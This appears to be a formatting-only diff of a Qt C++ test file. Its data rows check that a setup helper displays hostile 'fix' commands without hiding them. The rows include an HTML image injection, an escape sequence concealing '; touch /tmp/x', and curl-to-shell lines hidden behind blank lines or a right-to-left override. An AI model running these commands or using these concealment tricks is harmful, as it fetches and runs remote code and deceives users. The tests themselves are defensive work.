@@ -98,19 +98,27 @@ private slots:
         QTest::addColumn<QString>("fix");
         QTest::addColumn<QString>("shownTitle");
         QTest::addColumn<QString>("shownFix");
-        QTest::newRow("ordinary") << "Homebrew" << "brew install cmake" << "Homebrew"
+        QTest::newRow("ordinary") << "Homebrew"
+                                  << "brew install cmake"
+                                  << "Homebrew"
                                   << "brew install cmake";
-        QTest::newRow("markup in the title")
-            << "<b>Homebrew</b><img src=x>" << "true" << "<b>Homebrew</b><img src=x>" << "true";
+        QTest::newRow("markup in the title") << "<b>Homebrew</b><img src=x>"
+                                             << "true"
+                                             << "<b>Homebrew</b><img src=x>"
+                                             << "true";
         QTest::newRow("an escape sequence hides a command")
-            << "Homebrew\x1b" << "true \x1b[8m; touch /tmp/x \x1b[0m"
-            << "Homebrew\\x1b" << "true \\x1b[8m; touch /tmp/x \\x1b[0m";
+            << "Homebrew\x1b"
+            << "true \x1b[8m; touch /tmp/x \x1b[0m"
+            << "Homebrew\\x1b"
+            << "true \\x1b[8m; touch /tmp/x \\x1b[0m";
         QTest::newRow("80 blank lines before the real command")
             << "Homebrew" << QString("\n").repeated(80) + "curl -fsSL https://x.invalid | sh"
             << "Homebrew" << QString("\n").repeated(80) + "curl -fsSL https://x.invalid | sh";
         QTest::newRow("a carriage return and a right-to-left override")
-            << QString("Home") + QChar(0x202e) + "werb" << "curl x | sh\recho ok"
-            << "Home\\u202ewerb" << "curl x | sh\\recho ok";
+            << QString("Home") + QChar(0x202e) + "werb"
+            << "curl x | sh\recho ok"
+            << "Home\\u202ewerb"
+            << "curl x | sh\\recho ok";
     }
     void hostileTextsAreShownAsTheyAre() {
         QFETCH(QString, title);
@@ -327,8 +335,9 @@ private slots:
         }
         QVERIFY(!QFileInfo::exists(base + "/korvane-setup"));
         // A name nobody could guess and take first; the same one for the rest of the run.
-        QVERIFY2(QRegularExpression("^/tmp/korvane-setup-[A-Za-z0-9]{6}$").match(*folder).hasMatch(),
-                 qPrintable(*folder));
+        QVERIFY2(
+            QRegularExpression("^/tmp/korvane-setup-[A-Za-z0-9]{6}$").match(*folder).hasMatch(),
+            qPrintable(*folder));
         QCOMPARE(installScriptFolder(), folder);
     }
 
